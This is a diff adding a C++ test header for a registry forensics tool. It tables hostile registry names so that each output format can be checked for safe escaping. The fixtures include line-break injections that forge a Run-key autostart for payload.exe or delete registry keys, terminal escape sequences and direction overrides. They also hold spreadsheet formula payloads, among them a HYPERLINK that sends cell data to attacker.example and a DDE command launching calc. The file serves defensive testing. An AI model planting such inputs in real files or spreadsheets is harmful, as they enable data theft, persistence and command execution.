@@ -1,0 +1,81 @@
+// Names a suspect's registry may hold to attack what reads our outputs: line ends and
+// NULs that forge lines or sections, terminal commands (ESC and C1), the Unicode line
+// and direction controls, lone surrogates that decode alike, and the starts of
+// spreadsheet formulas. Every output's tests (text, JSON, CSV, regedit files, PRINT,
+// the clipboard) go over the one table.
+#pragma once
+
+#include <string>
+#include <vector>
+
+namespace tolmark::testing {
+
+using namespace std::string_literals;
+
+struct HostileName {
+    const char* what;
+    std::u16string units; // the name as the registry stores it (UTF-16)
+    std::string utf8;     // as the registry interface hands it out (lone surrogates as WTF-8)
+    std::string escaped;  // as printed lines and messages write it
+    bool regKey;          // a regedit file can carry it as a key's name
+    bool regValue;        // ... as a value's name
+    bool formula;         // a spreadsheet takes it for a formula
+};
+
+inline const std::vector<HostileName>& hostileNames() {
+    static const std::vector<HostileName> names = {
+        {"CR LF forging a Run section",
+         u"Evidence]\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]"
+         u"\r\n\"Updater\"=\"C:\\\\Users\\\\Public\\\\payload.exe\"",
+         "Evidence]\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]"
+         "\r\n\"Updater\"=\"C:\\\\Users\\\\Public\\\\payload.exe\"",
+         "Evidence]\\x0D\\x0A\\x0D\\x0A[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\"
+         "CurrentVersion\\Run]\\x0D\\x0A\"Updater\"=\"C:\\\\Users\\\\Public\\\\payload.exe\"",
+         false, false, false},
+        {"a line feed forging a hit line", u"x\nHKEY_CURRENT_USER\\Run\\Updater=\"C:\\evil.exe\"",
+         "x\nHKEY_CURRENT_USER\\Run\\Updater=\"C:\\evil.exe\"",
+         "x\\x0AHKEY_CURRENT_USER\\Run\\Updater=\"C:\\evil.exe\"", false, false, false},
+        {"a lone CR", u"before\rafter", "before\rafter", "before\\x0Dafter", false, false, false},
+        {"a NUL", u"nul\0rest"s, "nul\0rest"s, "nul\\x00rest", false, false, false},
+        {"a section deleting keys", u"w]\r\n[-HKEY_CURRENT_USER\\Software\\Wine]",
+         "w]\r\n[-HKEY_CURRENT_USER\\Software\\Wine]",
+         "w]\\x0D\\x0A[-HKEY_CURRENT_USER\\Software\\Wine]", false, false, false},
+        {"a deleting section in one line", u"[-HKEY_CURRENT_USER\\Software\\Wine]",
+         "[-HKEY_CURRENT_USER\\Software\\Wine]", "[-HKEY_CURRENT_USER\\Software\\Wine]", false,
+         true, false},
+        {"brackets and quotes", u"]\"[x]=\"", "]\"[x]=\"", "]\"[x]=\"", true, true, false},
+        {"ESC and CSI", u"\x1B[2J\x1B]0;pwned\x07red", "\x1B[2J\x1B]0;pwned\x07red",
+         "\\x1B[2J\\x1B]0;pwned\\x07red", true, true, false},
+        {"C1 CSI and OSC", u"\u009B31m\u009D0;title\u009C",
+         "\xC2\x9B"
+         "31m\xC2\x9D"
+         "0;title\xC2\x9C",
+         "\\u{009B}31m\\u{009D}0;title\\u{009C}", true, true, false},
+        {"line and paragraph separators", u"a\u2028b\u2029c",
+         "a\xE2\x80\xA8"
+         "b\xE2\x80\xA9"
+         "c",
+         "a\\u{2028}b\\u{2029}c", true, true, false},
+        {"a right-to-left override", u"\u202Eexe.txt",
+         "\xE2\x80\xAE"
+         "exe.txt",
+         "\\u{202E}exe.txt", true, true, false},
+        {"a lone high surrogate", u"Run"s + char16_t(0xD800), "Run\xED\xA0\x80", "Run\\u{D800}",
+         true, true, false},
+        {"another lone surrogate", u"Run"s + char16_t(0xDBFF), "Run\xED\xAF\xBF", "Run\\u{DBFF}",
+         true, true, false},
+        {"a formula", u"=1+1", "=1+1", "=1+1", true, true, true},
+        {"a leaking link", u"=HYPERLINK(\"http://attacker.example/x?\"&A1,\"open\")",
+         "=HYPERLINK(\"http://attacker.example/x?\"&A1,\"open\")",
+         "=HYPERLINK(\"http://attacker.example/x?\"&A1,\"open\")", true, true, true},
+        {"a command", u"=cmd|' /C calc'!A0", "=cmd|' /C calc'!A0", "=cmd|' /C calc'!A0", true, true,
+         true},
+        {"a plus", u"+1+cmd", "+1+cmd", "+1+cmd", true, true, true},
+        {"a minus", u"-2+3", "-2+3", "-2+3", true, true, true},
+        {"an at", u"@SUM(A1)", "@SUM(A1)", "@SUM(A1)", true, true, true},
+        {"a tab", u"\t=1", "\t=1", "\\x09=1", true, true, true},
+    };
+    return names;
+}
+
+} // namespace tolmark::testing
